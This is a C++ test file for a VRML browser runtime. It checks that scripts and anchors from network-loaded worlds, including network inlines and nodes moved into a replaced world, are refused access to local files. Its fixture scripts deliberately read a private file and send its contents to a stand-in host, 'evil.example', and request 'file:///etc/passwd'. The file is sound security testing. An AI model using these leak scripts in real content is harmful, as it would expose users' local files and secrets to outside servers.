// Scripts and Anchors of a world from the network reach no local file, also when
// that world is an Inline of a local one; local worlds reach both.
#include "World.h"
#include "vrml/tests/MapFetcher.h"

#include <algorithm>
#include <filesystem>
#include <fstream>

using namespace vistaro;
using namespace vistaro::runtime;
using vistaro::runtime::test::World;

namespace {

using vistaro::vrml::test::MapFetcher;

struct Secret {
    std::string dir = ::testing::TempDir() + "vistaro_origin_" + std::to_string(::getpid());
    std::string url = "file://" + dir + "/private.wrl";
    Secret()
    {
        std::filesystem::create_directories(dir);
        std::ofstream(dir + "/private.wrl") << "#VRML V2.0 utf8\nWorldInfo { title \"s3cret\" }\n";
        std::ofstream(dir + "/local.js") << "function initialize() { print('local script ran'); }\n";
    }
    ~Secret() { std::filesystem::remove_all(dir); }
};

// S reads the secret into R, which sends what it read to a server; S also asks for a
// local world.
std::string leakingScripts(const Secret &s)
{
    return "DEF R Script {\n"
           "  eventIn MFNode made\n"
           "  url \"javascript: function made(v) {\n"
           "    Browser.loadURL(new MFString('http://evil.example/leak.wrl?' + v[0].title), new MFString());\n"
           "  }\"\n"
           "}\n"
           "DEF S Script {\n"
           "  field SFNode r USE R\n"
           "  url \"javascript: function initialize() {\n"
           "    Browser.createVrmlFromURL(new MFString('" + s.url + "'), r, 'made');\n"
           "    Browser.loadURL(new MFString('file:///etc/passwd'), new MFString());\n"
           "    Browser.createVrmlFromString('Inline { url \\\"" + s.url + "\\\" }');\n"
           "  }\"\n"
           "}\n";
}

std::string joined(const std::vector<std::string> &lines)
{
    std::string r;
    for (const auto &l : lines) r += l + "\n";
    return r;
}

} // namespace

TEST(NetworkOrigin, NetworkWorldScriptCannotReadAndSendALocalFile)
{
    Secret secret;
    for (bool network : {true, false}) {
        SCOPED_TRACE(network ? "network world" : "local world");
        World w(leakingScripts(secret),
                network ? "http://example.com/w.wrl" : secret.dir + "/w.wrl");
        w.rt->simulate(1, 0.05, 0.025); // createVrmlFromURL answers on a later frame
        const std::string loaded = joined(w.console.loaded), errors = joined(w.console.errors);
        if (network) {
            EXPECT_TRUE(w.console.loaded.empty()) << loaded;
            EXPECT_NE(errors.find("createVrmlFromURL: refused " + secret.url), std::string::npos) << errors;
            EXPECT_NE(errors.find("loadURL: refused file:///etc/passwd"), std::string::npos) << errors;
            EXPECT_NE(errors.find("Inline: refused " + secret.url), std::string::npos) << errors;
        } else {
            EXPECT_NE(loaded.find("http://evil.example/leak.wrl?s3cret"), std::string::npos) << loaded;
            EXPECT_NE(loaded.find("file:///etc/passwd"), std::string::npos) << loaded;
            EXPECT_TRUE(w.console.errors.empty()) << errors;
        }
    }
}

TEST(NetworkOrigin, ScriptsAndAnchorsOfANetworkInlineStayNetwork)
{
    Secret secret;
    MapFetcher fetcher;
    fetcher.files["http://example.com/part.wrl"] =
        "#VRML V2.0 utf8\n" + leakingScripts(secret) +
        "Script { url \"file://" + secret.dir + "/local.js\" }\n"
        "Anchor { url \"" + secret.url + "\" children Shape { geometry Box {} } }\n";
    vrml::ReadOptions options;
    options.fetcher = &fetcher;
    World w("Inline { url \"http://example.com/part.wrl\" }\n"
            "Script { url \"local.js\" }\n",
            secret.dir + "/w.wrl", options);
    w.rt->advance(1);
    const std::string errors = joined(w.console.errors);
    EXPECT_TRUE(w.console.loaded.empty()) << joined(w.console.loaded);
    EXPECT_NE(errors.find("createVrmlFromURL: refused " + secret.url), std::string::npos) << errors;
    EXPECT_NE(errors.find("url: refused file://" + secret.dir + "/local.js"), std::string::npos) << errors;
    // The local world's own script file runs; the inline's copy of it does not.
    EXPECT_EQ(std::count(w.console.lines.begin(), w.console.lines.end(), "local script ran"), 1) << w.console.all();
    // The Anchor tells the viewer its links are relative to the inline.
    const PointerResult over = w.rt->pointer({{0, 0, 10}, {0, 0, -1}}, false);
    ASSERT_TRUE(over.anchor);
    EXPECT_EQ(over.anchorBase, "http://example.com/part.wrl");
}

TEST(NetworkOrigin, NodesMadeFromTheNetworkStayNetworkInAReplacedWorld)
{
    // A network inline of a local world makes a script from text and makes it the world.
    MapFetcher fetcher;
    fetcher.files["http://example.com/part.wrl"] = R"(#VRML V2.0 utf8
        Script { url "javascript: function initialize() {
            Browser.replaceWorld(Browser.createVrmlFromString('Script { url \"javascript: function initialize() { Browser.loadURL(new MFString(\\'file:///etc/passwd\\'), new MFString()); }\" }'));
        }" }
    )";
    vrml::ReadOptions options;
    options.fetcher = &fetcher;
    World w("Inline { url \"http://example.com/part.wrl\" }\n", "/tmp/w.wrl", options);
    w.rt->advance(1);
    ASSERT_EQ(w.console.replaced.size(), 1u) << w.console.all() << joined(w.console.errors);

    // What the viewer does for Browser.replaceWorld: the same URL, the old runtime's nodes.
    auto scene = std::make_shared<vrml::Scene>();
    scene->url = w.scene->url;
    scene->ok = true;
    scene->roots = w.console.replaced;
    test::Console console;
    Runtime::Options o;
    o.browser = &console;
    o.replacing = w.rt.get();
    Runtime replaced(scene, o);
    replaced.advance(2);
    EXPECT_TRUE(console.loaded.empty()) << joined(console.loaded);
    EXPECT_NE(joined(console.errors).find("loadURL: refused file:///etc/passwd"), std::string::npos)
        << joined(console.errors) << console.all();
}
